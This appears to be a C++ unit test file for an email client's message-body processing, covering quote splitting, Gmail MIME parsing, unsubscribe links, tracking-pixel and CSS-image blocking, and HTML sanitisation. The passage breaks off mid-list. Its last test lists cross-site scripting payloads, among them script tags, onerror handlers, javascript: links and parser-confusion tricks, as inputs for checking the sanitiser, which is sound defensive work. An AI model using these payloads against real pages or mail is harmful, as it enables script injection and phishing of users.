// Body processing of received mail: the history split (pinned against the
// regular expressions it stands for), the Gmail MIME walk, the unsubscribe
// search, tracking pixels, the rebuilt document, and hostile markup in the
// body and in the history.
#include "Mail/Body/MimeType.h"
#include "Mail/Records/Message.h"

#include "Base/Network/Session.h"
#include "SupportingFiles/HtmlDocument.h"
#include "SupportingFiles/HtmlNode.h"
#include "SupportingFiles/Regex.h"

#include "support/Fixtures.h"
#include "support/LogCapture.h"
#include "support/SignIn.h"
#include "support/VirtualClock.h"

#include <gtest/gtest.h>

#include <QJsonArray>
#include <QSet>

using namespace orvanta;
using namespace orvanta::test;

namespace {

const QString marker = Message::historyMarker();

class MessageBodyTest : public ::testing::Test {
protected:
    void SetUp() override { VirtualClock::install(utc(2024, 3, 1, 12, 0, 0)); }
    void TearDown() override { Session::instance().setCurrentUser(nullptr); }
};

QString base64Url(const QString &text)
{
    return QString::fromLatin1(text.toUtf8().toBase64(QByteArray::Base64UrlEncoding));
}

// The split as the regular expressions give it, for comparison.
std::optional<QString> referenceSplit(const QString &text, const QString &subject)
{
    QString working = text;
    const qsizetype extra = text.indexOf("gmail_extra");
    const auto wrap = [&](const Regex &pattern) {
        const std::optional<MatchResult> match = pattern.match(working);
        if (!match)
            return;
        const qsizetype at = working.indexOf(match->matchedString());
        if (at >= 0 && (extra < 0 || at <= extra))
            working = working.left(at) + marker + working.mid(at) + "</div>";
    };
    wrap(Regex(R"((<[\w\\\"\s\=&\d]+>){0,1}?On\s[^~]+wrote:)"));
    if (!subject.toLower().startsWith("fwd:"))
        wrap(Regex("From:[^~]+Subject:"));
    return working;
}

TEST_F(MessageBodyTest, SplitsHistoryOffTheBody)
{
    struct Case {
        const char *what;
        QString subject;
        QString text;
        QString body;
        std::optional<QString> history;
    };
    const QString reply = "Hi<br>On Mon, Dec 30, 2024 at 10:05 AM Ann &lt;ann@example.com&gt; wrote:<br>old";
    const QString forward = "See below<br>From: Ann<br>Date: today<br>Subject: Plans<br>text";
    const Case cases[] = {
        { "a reply line and what follows", "Re: x", reply, "Hi",
            marker + "<br>On Mon, Dec 30, 2024 at 10:05 AM Ann &lt;ann@example.com&gt; wrote:<br>old</div>" },
        { "a tag right before On", "Re: x", "Hi<div dir=\"ltr\">On Monday Ann wrote:</div>", "Hi",
            marker + "<div dir=\"ltr\">On Monday Ann wrote:</div></div>" },
        { "the last wrote: of the run", "Re: x", "A On x wrote: y wrote: z", "A ",
            marker + "On x wrote: y wrote: z</div>" },
        { "no crossing a tilde", "Re: x", "A On x ~ wrote: z", "A On x ~ wrote: z", std::nullopt },
        { "gmail_extra before the reply line", "Re: x", "Hi <div class=\"gmail_extra\">q</div> On x wrote: y", "Hi ",
            marker + "q</div> On x wrote: y" },
        { "a forward header in a reply", "Re: x", forward, "See below<br>",
            marker + "From: Ann<br>Date: today<br>Subject: Plans<br>text</div>" },
        { "a forwarded message keeps it", "FWD: x", forward, forward, std::nullopt },
        { "no marker at all", "Re: x", "<p>Just text</p>", "<p>Just text</p>", std::nullopt },
        { "a body that begins with the marker", "Re: x", marker + "old</div>", "", marker + "old</div>" },
        { "later markers are not restored", "Re: x", "a" + marker + "b" + marker + "c", "a", marker + "bc" },
        { "on is case-sensitive", "Re: x", "on x wrote: y", "on x wrote: y", std::nullopt },
    };
    for (const Case &test : cases) {
        SCOPED_TRACE(test.what);
        Message message;
        message.subject = test.subject;
        message.setBodyAndHistory(test.text, false);
        EXPECT_EQ(message.body, test.body);
        EXPECT_EQ(message.history, test.history);
        // The same split the regular expressions give.
        const QStringList pieces = referenceSplit(test.text, test.subject)->split(marker);
        EXPECT_EQ(message.body, pieces.first());
    }
}

TEST_F(MessageBodyTest, TheSplitMatchesTheRegularExpressions)
{
    const QString texts[] = {
        "x <b>On y wrote: z",
        "<div On x>On y wrote: z",
        "<a href=x>On y wrote: z",
        "<>On y wrote: z",
        "On\nMonday wrote:",
        "OnX wrote: no On  wrote: yes",
        "On wrote:",
        "On  wrote:",
        "From: a Subject: b From: c ~ Subject: d",
        "From:Subject:",
        "From: x Subject: On a wrote: b",
        "~On a wrote: ~ From: b Subject:",
        "On a ~ On b wrote: c",
        "<p dir=\"ltr\" class=x>On a wrote:</p> Subject: From: q Subject: r",
        // Markers the sender wrote, before, inside and after the one the split adds.
        "",
        marker,
        marker + marker,
        "x" + marker + marker + "y" + marker,
        "On a wrote: b" + marker + "c",
        "a" + marker + "On b wrote: c" + marker + "From: d Subject: e",
        "From: a" + marker + " Subject: b",
    };
    // The scan passes characters several at a time: each text also with
    // blanks before and after, so that every opening and closing falls at
    // every place within such a group.
    for (const QString &unpadded : texts) {
        for (int before = 0; before < 4; ++before) {
            for (int after = 0; after < 4; ++after) {
                const QString text = QString(before, u' ') + unpadded + QString(after, u' ');
                SCOPED_TRACE(text.toStdString());
                Message message;
                message.setBodyAndHistory(text, false);
                const QStringList pieces = referenceSplit(text, "Re:")->split(marker);
                EXPECT_EQ(message.body, pieces.first());
                EXPECT_EQ(message.history,
                    pieces.size() > 1 ? std::optional<QString>(marker + pieces.mid(1).join("")) : std::nullopt);
            }
        }
    }
}

TEST_F(MessageBodyTest, ALongBodyWithoutQuotationStaysWhole)
{
    QString text;
    while (text.size() < 1'000'000)
        text += "On Monday we met. ";
    Message message;
    message.setBodyAndHistory(text, false);
    EXPECT_EQ(message.body, text);
    EXPECT_FALSE(message.history);
}

TEST_F(MessageBodyTest, AnAbsentBodyChangesNothing)
{
    for (const bool mixed : { false, true }) {
        Message message;
        message.body = "kept";
        message.setBodyAndHistory(std::nullopt, mixed);
        EXPECT_EQ(message.body, "kept");
        EXPECT_FALSE(message.history);
    }
}

QJsonObject part(const QString &type, const std::optional<QString> &text, QJsonArray parts = {})
{
    QJsonObject object { { "mimeType", type } };
    if (text)
        object.insert("body", QJsonObject { { "data", base64Url(*text) } });
    if (!parts.isEmpty())
        object.insert("parts", parts);
    return object;
}

TEST_F(MessageBodyTest, WalksGmailPayloads)
{
    const QJsonObject attachment = jsonObject(R"({"mimeType": "text/html", "filename": "a.html",
        "body": {"attachmentId": "att-1", "size": 12}})");
    struct Case {
        const char *what;
        QList<QJsonObject> parts;
        std::optional<QString> body;
        int attachments;
    };
    const Case cases[] = {
        { "alternative keeps the HTML",
            { part("multipart/alternative", std::nullopt,
                { part("text/plain", "plain"), part("text/html", "<b>html</b>") }) },
            "<b>html</b>", 0 },
        { "plain text alone becomes escaped HTML",
            { part("multipart/alternative", std::nullopt, { part("text/plain", "a <script> & b\nline") }) },
            "<p>a &lt;script&gt; &amp; b<br>line</p>", 0 },
        { "mixed appends every text part",
            { part("multipart/mixed", std::nullopt,
                { part("text/html", "<p>one</p>"), part("text/html", "<p>two</p>") }) },
            "<p>one</p><p>two</p>", 0 },
        { "otherwise each text part replaces the last",
            { part("multipart/related", std::nullopt,
                { part("text/html", "<p>one</p>"), part("text/html", "<p>two</p>") }) },
            "<p>two</p>", 0 },
        { "an attachment part adds no text", { attachment }, std::nullopt, 1 },
        { "an attached message marked as an attachment is not entered", { [&] {
             QJsonObject message
                 = part("message/rfc822", std::nullopt, { part("text/html", "<p>inner</p>"), attachment });
             message.insert("headers",
                 QJsonArray { QJsonObject { { "name", "Content-Disposition" }, { "value", "attachment" } } });
             return message;
         }() },
            std::nullopt, 0 },
        { "a type without its subtype is plain text", { part("text", "typed as text") }, "<p>typed as text</p>", 0 },
        { "type texts in other cases and with parameters", { part(" TEXT/HTML; charset=UTF-8", "<p>upper</p>") },
            "<p>upper</p>", 0 },
        { "capitalised multipart types set no flags",
            { part("Multipart/Mixed", std::nullopt,
                { part("text/html", "<p>one</p>"), part("text/html", "<p>two</p>") }) },
            "<p>two</p>", 0 },
        { "data that does not decode adds nothing",
            { QJsonObject { { "mimeType", "text/html" }, { "body", QJsonObject { { "data", "%%%%" } } } } },
            std::nullopt, 0 },
        { "a part without a type is skipped whole",
            { QJsonObject { { "parts", QJsonArray { part("text/html", "<p>x</p>") } } } }, std::nullopt, 0 },
    };
    for (const Case &test : cases) {
        SCOPED_TRACE(test.what);
        Message message;
        message.id = "m1";
        message.setBodyAndAttachments(test.parts, false, false);
        EXPECT_EQ(message.body, test.body);
        EXPECT_EQ(message.attachments.size(), test.attachments);
    }
    EXPECT_EQ(serializeMimeType("application/pdf"), std::nullopt);
    EXPECT_EQ(serializeMimeType("text/calendar; method=REQUEST"), MimeType::textCalendar);
}

// A forwarded message in a Gmail payload: its header block and its text in
// the body, nothing of it folded, its files this message's; nested ones only
// so deep.
TEST_F(MessageBodyTest, AttachedMessagesShowInTheBodyUnfolded)
{
    const auto headers = [](std::initializer_list<std::pair<const char *, const char *>> fields) {
        QJsonArray list;
        for (const auto &[name, value] : fields)
            list.append(QJsonObject { { "name", name }, { "value", value } });
        return list;
    };
    QJsonObject inner = part("text/plain", "The roof needs new flashing.\nOn Friday Ann wrote:\n> old");
    inner.insert("headers",
        headers({ { "From", "Clara <clara@x.invalid>" }, { "To", "Nils <nils@x.invalid>" },
            { "Subject", "Roof <inspection>" }, { "Date", "Mon, 3 Jun 2024 17:10:00 +0200" } }));
    const QJsonObject file = jsonObject(R"({"mimeType": "application/pdf", "filename": "report.pdf",
        "body": {"attachmentId": "att-2", "size": 5000}})");
    const QJsonObject forwarded
        = part("message/rfc822", std::nullopt, { part("multipart/mixed", std::nullopt, { inner, file }) });
    QJsonObject withHeader = part("message/rfc822", std::nullopt, { inner });
    Message message;
    message.id = "m1";
    message.subject = "Roof inspection (forwarded)";
    message.setBodyAndAttachments({ part("text/plain", "Forwarding the report."), forwarded, withHeader }, true, false);
    ASSERT_TRUE(message.body);
    EXPECT_FALSE(message.history);
    const QString text = HtmlDocument(*message.body).body().text();
    for (const char *shown : { "Forwarding the report.", "From: Clara <clara@x.invalid>", "To: Nils <nils@x.invalid>",
             "Subject: Roof <inspection>", "Date: Mon, 3 Jun 2024 17:10:00 +0200", "The roof needs new flashing.",
             "On Friday Ann wrote:" })
        EXPECT_TRUE(text.contains(shown)) << shown << " in " << text.toStdString();
    EXPECT_EQ(message.body->count(Message::attachedMarker()), 2);
    EXPECT_FALSE(message.body->contains("<inspection>"));
    ASSERT_EQ(message.attachments.size(), 1);
    EXPECT_EQ(message.attachments[0]->name, "report.pdf");
    EXPECT_EQ(message.attachments[0]->messageId, "m1");

    // Processed as a provider does: still all body.
    message.processBody();
    EXPECT_FALSE(message.history);
    EXPECT_TRUE(HtmlDocument(*message.body).body().text().contains("On Friday Ann wrote:"));

    // Forwards of forwards: shown to a depth, then no deeper.
    QJsonObject nested = part("text/plain", "bottom");
    for (int depth = 0; depth < 200; ++depth)
        nested = part("message/rfc822", std::nullopt, { nested });
    Message deep;
    deep.setBodyAndAttachments({ nested }, false, false);
    ASSERT_TRUE(deep.body);
    EXPECT_EQ(deep.body->count(Message::attachedMarker()), 8);
    EXPECT_FALSE(deep.body->contains("bottom"));
}

// A rendered body holding an attached message or a report is never split,
// wherever a reply line or a forward header sits; a subject marked as a
// forward keeps its forward header.
TEST_F(MessageBodyTest, AttachedContentAndForwardsAreNotHistory)
{
    struct Case {
        const char *what;
        QString subject;
        QString text;
        bool split;
    };
    const QString attached = Message::attachedMarker() + "<div>From: A</div><div>Subject: B</div>text</div>";
    const Case cases[] = {
        { "an attached message's header block", "Minutes", "Intro " + attached, false },
        { "a reply line before an attached message", "Re: x", "On Monday Ann wrote: old " + attached, false },
        { "a history marker inside an attached message", "Re: x",
            "Intro " + Message::attachedMarker() + "body " + marker + "quoted</div></div>", false },
        { "FW: keeps the forward header", "FW: Plans", "See below<br>From: Ann<br>Subject: Plans<br>text", false },
        { "fw: in lower case", "fw: Plans", "See below<br>From: Ann<br>Subject: Plans<br>text", false },
        { "a reply still folds its forward header", "Re: Plans", "See below<br>From: Ann<br>Subject: Plans<br>text",
            true },
    };
    for (const Case &test : cases) {
        SCOPED_TRACE(test.what);
        Message message;
        message.subject = test.subject;
        message.setBodyAndHistory(test.text, false);
        EXPECT_EQ(message.history.has_value(), test.split);
        if (!test.split) {
            EXPECT_EQ(message.body, test.text);
        }
    }
}

// A part the body does not show is a file: an unnamed content id loses it,
// a named one keeps it, whether the body or the history names it.
TEST_F(MessageBodyTest, OnlyContentIdsTheBodyShowsAreKept)
{
    struct Case {
        const char *what;
        QString contentId;
        QString name;
        QString html;
        std::optional<QString> kept;
        QString shownName;
    };
    const Case cases[] = {
        { "named by the body", "logo@x", "logo.png", R"(<img src="cid:logo@x">)", "logo@x", "logo.png" },
        { "named in another case", "Logo@X", "logo.png", R"(<img src="CID:logo@x">)", "Logo@X", "logo.png" },
        { "named percent-encoded", "a b@x", "a.png", R"(<img src="cid:a%20b@x">)", "a b@x", "a.png" },
        { "named by the history only", "old@x", "old.png", marker + R"(<img src="cid:old@x"></div>)", "old@x",
            "old.png" },
        { "not named: a file", "map@x", "map.png", R"(<img src="cid:logo@x">)", std::nullopt, "map.png" },
        { "not named, no name: known by its content id", "site-map@x", "", "<p>text</p>", std::nullopt, "site-map@x" },
        { "the id as mere text is no reference", "map@x", "map.png", "<p>see map@x</p>", std::nullopt, "map.png" },
    };
    for (const Case &test : cases) {
        SCOPED_TRACE(test.what);
        Message message;
        message.subject = "Re: x";
        message.setBodyAndHistory(test.html, false);
        auto attachment = std::make_shared<Attachment>();
        attachment->contentId = test.contentId;
        attachment->name = test.name;
        attachment->fileType = "image/png";
        message.attachments = { attachment };
        message.keepShownContentIds();
        EXPECT_EQ(attachment->contentId, test.kept);
        EXPECT_EQ(attachment->name, test.shownName);
    }
}

TEST_F(MessageBodyTest, GmailAttachmentParts)
{
    Message message;
    message.id = "m1";
    message.threadId = "t1";
    message.accountId = "acc1";
    message.date = utc(2024, 2, 1, 8, 0, 0);
    struct Case {
        const char *json;
        const char *name;
        std::optional<QString> contentId;
    };
    const Case cases[] = {
        { R"({"mimeType": "image/png", "filename": "a.png", "headers": [
               {"name": "Content-ID", "value": " < part1@x > "}, {"name": "content-id", "value": "<no>"}]})",
            "a.png", "part1@x" },
        { R"({"mimeType": "image/png", "filename": "", "headers": [{"name": "Content-Id", "value": "bare id"}]})", "",
            "bare id" },
        { R"({"mimeType": "text/calendar; method=REQUEST", "filename": ""})", "invite.ics", std::nullopt },
        { R"({"mimeType": "message/rfc822"})", "message.eml", std::nullopt },
        { R"({"mimeType": "image/png", "headers": {"name": "Content-ID"}})", "", std::nullopt },
        { R"({"mimeType": "application/vnd.ms-excel", "filename": "", "headers": [
               {"name": "content-description", "value": " Quarterly\r\n\tfigures "}]})",
            "Quarterly figures", std::nullopt },
        { R"({"mimeType": "message/rfc822", "headers": [{"name": "Content-Description", "value": "Returned mail"}]})",
            "Returned mail", std::nullopt },
        { R"({"mimeType": "image/png", "filename": "kept.png", "headers": [
               {"name": "Content-Description", "value": "not the name"}]})",
            "kept.png", std::nullopt },
        { R"({"mimeType": "text/calendar", "headers": [{"name": "Content-Description", "value": "  "}]})", "invite.ics",
            std::nullopt },
    };
    for (const Case &test : cases) {
        SCOPED_TRACE(test.json);
        QJsonObject json = jsonObject(test.json);
        json.insert("body", QJsonObject { { "attachmentId", "att-9" }, { "size", 2048 } });
        const Attachment attachment(json, message);
        EXPECT_EQ(attachment.name, test.name);
        EXPECT_EQ(attachment.contentId, test.contentId);
        EXPECT_EQ(attachment.id, "att-9");
        EXPECT_EQ(attachment.fileSize, 2048);
        EXPECT_EQ(attachment.messageId, "m1");
        EXPECT_EQ(attachment.threadId, "t1");
        EXPECT_EQ(attachment.accountId, "acc1");
        EXPECT_EQ(attachment.createdDate, message.date);
        EXPECT_EQ(attachment.updatedDate, message.date);
    }
}

TEST_F(MessageBodyTest, FindsTheUnsubscribeLink)
{
    struct Case {
        const char *what;
        const char *html;
        std::optional<QString> url;
    };
    const Case cases[] = {
        { "preferences, then unsubscribe: the second wins",
            R"(<a href="https://x/prefs">Email preferences</a><a href="https://x/u">Unsubscribe</a>)", "https://x/u" },
        { "unsubscribe first stops the search",
            R"(<a href="https://x/u">Unsubscribe</a><a href="https://x/prefs">preferences</a>)", "https://x/u" },
        { "the last of the weaker mentions",
            R"(<a href="https://x/1">preferences</a><a href="https://x/2">turn off these mails</a>)", "https://x/2" },
        { "no href", R"(<a>unsubscribe</a>)", std::nullopt },
        { "a script address counts as none", R"x(<a href="javascript:alert(1)">unsubscribe</a>)x", std::nullopt },
        { "a mailto address", R"(<a href="mailto:leave@x.com">Unsubscribe</a>)", "mailto:leave@x.com" },
        { "the word in the address alone", R"(<a href="https://x/unsub?id=1">here</a>)", "https://x/unsub?id=1" },
    };
    for (const Case &test : cases) {
        SCOPED_TRACE(test.what);
        Message message;
        message.body = test.html;
        message.unsubscribeUrl = "https://from-the-header";
        message.extractUnsubscribeLinks(HtmlDocument(test.html));
        EXPECT_EQ(message.unsubscribeUrl, test.url);
    }
    Message none;
    none.body = "<p>nothing</p>";
    none.unsubscribeUrl = "https://from-the-header";
    none.extractUnsubscribeLinks(HtmlDocument(*none.body));
    EXPECT_EQ(none.unsubscribeUrl, "https://from-the-header");
}

TEST_F(MessageBodyTest, BlocksTrackingPixelsWhenTheUserAsks)
{
    struct Case {
        const char *image;
        bool blocked;
    };
    const Case cases[] = {
        { R"(<img src="https://t/1" width="1" height="1">)", true },
        { R"(<img src="https://t/0" width="0" height="0">)", true },
        { R"(<img src="https://t/px" width="1px" height="1px">)", true },
        { R"(<img src="https://t/style" style="width: 1px; height: 1px">)", true },
        { R"(<img src="https://t/dot" width="1.0" height="1">)", false },
        { R"(<img src="https://t/line" width="1" style="line-height:1">)", true },
        { R"(<img src="https://t/max" height="1" style="max-width:1px">)", true },
        { R"x(<img src="https://t/url" width="1" style="height:url(http://x/1)">)x", false },
        // A second ":" puts the digit 1 in the value's first piece: the declaration is ignored.
        { R"x(<img src="https://t/colon" width="1" style="height:url(x1:y)">)x", false },
        { R"(<img src="https://t/w" width="1">)", false },
        { R"(<img src="https://t/neg" width="1" height="-5">)", false },
        { R"(<img src="https://t/beacon" class="a cloudmagic-smart-beacon" width="600" height="400">)", true },
        { R"(<img src="https://t/big" width="600" height="400">)", false },
    };
    signIn(R"({"id": "u", "preferences": {"blockTrackingPixels": true}})");
    for (const Case &test : cases) {
        SCOPED_TRACE(test.image);
        Message message;
        message.body = QString("<p>a</p>") + test.image;
        HtmlDocument document(*message.body);
        message.blockTrackingPixels(document);
        EXPECT_EQ(document.select("img").isEmpty(), test.blocked);
        EXPECT_EQ(message.blockedPixel.has_value(), test.blocked);
        if (test.blocked) {
            EXPECT_EQ(message.blockedPixel->url, HtmlDocument(test.image).select("img").first().attribute("src"));
        }
    }

    // Two pixels: both go, the second is kept; one without src is kept empty.
    Message two;
    two.body = R"(<img src="https://t/a" width="1" height="1"><img width="0" height="0">)";
    HtmlDocument document(*two.body);
    two.blockTrackingPixels(document);
    EXPECT_TRUE(document.select("img").isEmpty());
    EXPECT_EQ(two.blockedPixel, BlockedPixel());

    // Preference off: nothing happens.
    signIn(R"({"id": "u", "preferences": {"blockTrackingPixels": false}})");
    Message off;
    off.body = R"(<img src="https://t/1" width="1" height="1">)";
    HtmlDocument kept(*off.body);
    off.blockTrackingPixels(kept);
    EXPECT_EQ(kept.select("img").size(), 1);
    EXPECT_FALSE(off.blockedPixel);
}

// The same markup in the body and in the quoted history, processed as a
// provider processes it.
Message processed(const QString &markup, bool sent = false)
{
    Message message;
    message.subject = "Re: hi";
    message.sent = sent;
    message.setBodyAndHistory(QString("<p>Hello</p>") + markup + marker + "<p>quoted</p>" + markup + "</div>", false);
    message.processBody();
    return message;
}

TEST_F(MessageBodyTest, HiddenAndCssTrackersGoFromBodyAndHistory)
{
    const char *const trackers[] = {
        R"x(<img src="https://t.example/px" width="1px" height="1px">)x",
        R"x(<img src="https://t.example/none" style="display:none">)x",
        R"x(<img src="https://t.example/none" style="DISPLAY : NONE !important">)x",
        R"x(<img src="https://t.example/none" style="displ\61y:n\6f ne">)x",
        R"x(<img src="https://t.example/none" style="display:/* */none">)x",
        R"x(<img src="https://t.example/zero" style="opacity:0">)x",
        R"x(<img src="https://t.example/zero" style="opacity:0.0">)x",
        R"x(<img src="https://t.example/zero" style="opacity: 0% ">)x",
        R"x(<img src="https://t.example/zero" style="opacity:-1">)x",
        R"x(<img src="https://t.example/hidden" style="visibility:hidden">)x",
        R"x(<img src="https://t.example/big" width="600" style="w\idth:1px;h\65 ight:1px">)x",
        R"x(<div style="display:none"><p><img src="https://t.example/inside" width="600" height="400"></p></div>)x",
        R"x(<div style="width:1px;height:1px;background:url(https://t.example/css)">&nbsp;</div>)x",
        R"x(<table><tr><td width="1" height="1" style="background-image:image-set('https://t.example/set' 1x)">&nbsp;</td></tr></table>)x",
        R"x(<div style="display:none;background:u\rl(https://t.example/hid)">x</div>)x",
        R"x(<span style="opacity:0"><span style="background:url(https://t.example/deep)">x</span></span>)x",
        R"x(<table background="https://t.example/attr" width="1" height="1"><tr><td>x</td></tr></table>)x",
    };
    const QString allowed = R"x(<img src="https://cdn.example/photo.png" width="600" height="400">)x"
                            R"x(<img src="https://cdn.example/half.png" style="opacity:0.5">)x"
                            R"x(<div style="background:url(https://cdn.example/bg.png)">wide</div>)x";
    signIn(R"x({"id": "u", "preferences": {"blockTrackingPixels": true}})x");
    for (const char *tracker : trackers) {
        SCOPED_TRACE(tracker);
        const Message message = processed(tracker + allowed);
        ASSERT_TRUE(message.body);
        ASSERT_TRUE(message.history);
        for (const QString &html : { *message.body, *message.history }) {
            EXPECT_FALSE(html.contains("t.example")) << html.toStdString();
            const HtmlDocument document(html);
            EXPECT_EQ(document.select("img[src='https://cdn.example/photo.png']").size(), 1);
            EXPECT_EQ(document.select("img[src='https://cdn.example/half.png']").size(), 1);
            // A CSS image of received mail goes wherever it points.
            EXPECT_FALSE(html.contains("cdn.example/bg.png")) << html.toStdString();
            EXPECT_TRUE(document.body().text().contains("wide"));
        }
        if (!QString(tracker).startsWith("<img") && !QString(tracker).contains("<img")) {
            continue; // the sanitiser took the CSS image or the attribute before any pixel test
        }
        ASSERT_TRUE(message.blockedPixel);
        ASSERT_TRUE(message.blockedPixel->url);
        EXPECT_TRUE(message.blockedPixel->url->startsWith("https://t.example/"));
    }

    // With the preference off, hidden images load as they would; CSS images still go.
    signIn(R"x({"id": "u", "preferences": {"blockTrackingPixels": false}})x");
    const Message off = processed(
        R"x(<img src="https://t.example/none" style="display:none"><div style="background:url(https://t.example/c)">)x"
        R"x(x</div>)x");
    EXPECT_EQ(HtmlDocument(*off.history).select("img[src='https://t.example/none']").size(), 1);
    EXPECT_FALSE(off.body->contains("t.example/c"));
    EXPECT_FALSE(off.blockedPixel);
}

TEST_F(MessageBodyTest, OurSentTrackingImageGoesFromCssAndHistoryToo)
{
    const char *const images[] = {
        R"x(<img src=" https://share.orvanta.invalid/v2/z/a/1.png ">)x",
        R"x(<div style="background:url( 'https://share.orvanta.invalid/v2/z/a/2.png' )">x</div>)x",
        R"x(<div style="background-image:image-set(&quot;https://share.orvanta.invalid/v2/z/a/3.png&quot; 1x)">x</div>)x",
        "<style>p{background:\\75 rl(https://share.orvanta.invalid/v2/z/a/4.png)}</style>",
    };
    for (const char *image : images) {
        for (const bool sent : { false, true }) {
            SCOPED_TRACE(std::string(image) + (sent ? " sent" : " received"));
            const Message message = processed(image, sent);
            ASSERT_TRUE(message.body);
            ASSERT_TRUE(message.history);
            // An <img> stays in received mail; CSS keeps no address but the message's own parts.
            const bool element = QString(image).startsWith("<img");
            EXPECT_EQ(message.body->contains("share.orvanta.invalid"), !sent && element);
            EXPECT_EQ(message.history->contains("share.orvanta.invalid"), !sent && element);
        }
    }
}

// Received CSS names no address but the message's own parts, in the head's
// style sheets, in classes and in style attributes, in the body and in the
// quoted history; an <img> stays for the image rules.
TEST_F(MessageBodyTest, ReceivedCssLoadsNothingButItsOwnParts)
{
    const char *const forms[] = {
        "<style>body{background-image:url(https://cdn.example/s.png)}</style>",
        "<style>.c{background:url('https://cdn.example/c.png')}</style><p class=c>c</p>",
        R"x(<p style="background:url(&quot;https://cdn.example/d.png&quot;)">d</p>)x",
        R"x(<p style='background-image:url("https://cdn.example/q.png")'>q</p>)x",
        R"x(<ul style="list-style-image:url(https://cdn.example/l.png)"><li>l</li></ul>)x",
        "<style>p:after{content:url(https://cdn.example/a.png)}p{cursor:url(https://cdn.example/k.cur),auto}</style>",
        R"x(<p style="background:u\72l(https://cdn.example/e.png)">e</p>)x",
        ("<style>@import url(https://cdn.example/i.css);@font-face{font-family:f;src:url(https://cdn.example/f.woff)}"
         "</style>"),
    };
    for (const char *form : forms) {
        SCOPED_TRACE(form);
        const Message message = processed(QString(form) + R"x(<img src="https://cdn.example/photo.png">)x"
            + R"x(<p style="background:url(cid:own@part)">own</p>)x");
        ASSERT_TRUE(message.body);
        ASSERT_TRUE(message.history);
        for (const QString &html : { *message.body, *message.history }) {
            EXPECT_EQ(html.count("cdn.example"), 1) << html.toStdString();
            EXPECT_EQ(HtmlDocument(html).select("img[src='https://cdn.example/photo.png']").size(), 1);
            EXPECT_TRUE(html.contains("url(cid:own@part)")) << html.toStdString();
        }
    }
}

TEST_F(MessageBodyTest, RebuildsTheDocumentWithTheFixedHeadFirst)
{
    const QString fixedHead = "<head><meta name=\"viewport\" content=\"width=device-width\"><style>a, pre, code, "
                              "a:link, body { word-wrap: break-word !important; }</style>";
    Message message;
    message.body = "<html><head><style>p{color:red}</style><title>T</title></head><body><p>Hi</p></body></html>";
    HtmlDocument document(*message.body);
    message.reconstructBody(document);
    EXPECT_EQ(message.body,
        "<!DOCTYPE html><html>" + fixedHead
            + "<style>p{color:red}</style><title>T</title></head><body><p>Hi</p></body></html>");

    Message headless;
    headless.body = "<p>Hi</p>";
    HtmlDocument bare(*headless.body);
    headless.reconstructBody(bare);
    EXPECT_EQ(headless.body, "<!DOCTYPE html><html>" + fixedHead + "</head><body><p>Hi</p></body></html>");
}

TEST_F(MessageBodyTest, SanitizeRemovesActiveContentAndOurSentTrackingImages)
{
    const QString html = R"(<p contenteditable="true">a</p><div contenteditable>b</div>)"
                         R"(<img src="  https://share.orvanta.invalid/v2/z/a/1.png  "><img src=" https://x/photo.png">)"
                         R"(<video><source src="x"></video><svg><svg></svg></svg><base href="https://evil/">)";
    for (const bool sent : { false, true }) {
        SCOPED_TRACE(sent ? "sent" : "received");
        Message message;
        message.sent = sent;
        message.body = html;
        HtmlDocument document(html);
        message.sanitize(document);
        EXPECT_TRUE(document.select("video, svg, base, source").isEmpty());
        for (const HtmlNode &element : document.select("[contenteditable]"))
            EXPECT_EQ(element.attribute("contenteditable"), "false");
        EXPECT_EQ(document.select("[contenteditable]").size(), 2);
        QStringList sources;
        for (const HtmlNode &image : document.select("img"))
            sources.append(image.attribute("src"));
        const QStringList expected = sent
            ? QStringList { "https://x/photo.png" }
            : QStringList { "https://share.orvanta.invalid/v2/z/a/1.png", "https://x/photo.png" };
        EXPECT_EQ(sources, expected);
    }
}

// Everything in the markup that the allow-list does not allow: elements,
// handlers, addresses of other schemes, comments.
QStringList disallowedIn(const QString &html)
{
    static const QSet<QString> elements { "html", "head", "body", "title", "a", "abbr", "acronym", "address", "b",
        "bdi", "bdo", "big", "blockquote", "br", "center", "cite", "code", "dd", "del", "dfn", "div", "dl", "dt", "em",
        "font", "h1", "h2", "h3", "h4", "h5", "h6", "hr", "i", "ins", "kbd", "mark", "p", "pre", "q", "s", "samp",
        "small", "span", "strike", "strong", "sub", "sup", "time", "tt", "u", "var", "wbr", "article", "aside",
        "details", "figcaption", "figure", "footer", "header", "main", "nav", "section", "summary", "li", "ol", "ul",
        "caption", "col", "colgroup", "table", "tbody", "td", "tfoot", "th", "thead", "tr", "img", "style" };
    QStringList found;
    const HtmlDocument document(html);
    for (const HtmlNode &node : document.xpath("//*")) {
        const bool viewport = node.name() == "meta" && node.attribute("name") == "viewport"
            && node.attributes().size() == 2 && node.parent().name() == "head";
        if (!elements.contains(node.name()) && !viewport)
            found.append("element " + node.name());
        for (const auto &[name, value] : node.attributes()) {
            if (name.startsWith("on"))
                found.append("handler " + name);
            if (name == "href" || name == "src" || name == "background" || name == "cite") {
                const QString scheme = HtmlSanitizer::schemeOf(value);
                if (!(scheme.isEmpty() || scheme == "http" || scheme == "https" || scheme == "mailto" || scheme == "cid"
                        || (scheme == "data" && node.name() == "img" && name == "src")))
                    found.append(name + " " + value);
            }
        }
    }
    if (!document.xpath("//comment()").isEmpty())
        found.append("comment");
    return found;
}

TEST_F(MessageBodyTest, HostileMarkupLeavesBodyAndHistoryHarmless)
{
    const char *const hostile[] = {
        "<script>alert(1)</script>",
        "<img src=x onerror=alert(1)>",
        "<a href=\"javascript:alert(1)\">x</a>",
        "<a href=\" JaVa&#x09;Script:alert(1)\">x</a>",
        "<a href=\"vbscript:msgbox(1)\">x</a>",
        "<a href=\"data:text/html,<script>alert(1)</script>\">x</a>",
        "<base href=\"https://evil.example/\">",
        "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example\">",
        "<form action=\"https://evil.example\"><input name=p><button>Go</button></form>",
        "<svg><script>alert(1)</script></svg>",
        "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>",
        "<!--><img src=x onerror=alert(1)>-->",
        "<!-- <script>alert(1)</script> -->",
        "<math><mtext><img src=x onerror=alert(1)></mtext></math>",
        "<div style=\"color:red\" onclick=\"alert(1)\" onmouseover=alert(1)>x</div>",
        "<object data=\"x.swf\"></object><embed src=x.swf><applet code=x></applet>",
        "<template><img src=x onerror=alert(1)></template><noscript><p title=\"</noscript><img src=x "
        "onerror=alert(1)>\"></noscript>",
        "<body onload=alert(1)><p>x</p>",
        "<a href=\"https://ok.example/\" target=_blank>ok</a><img src=\"data:image/png;base64,AAAA\">",
        // The parser drops the control character inside a style's end tag.
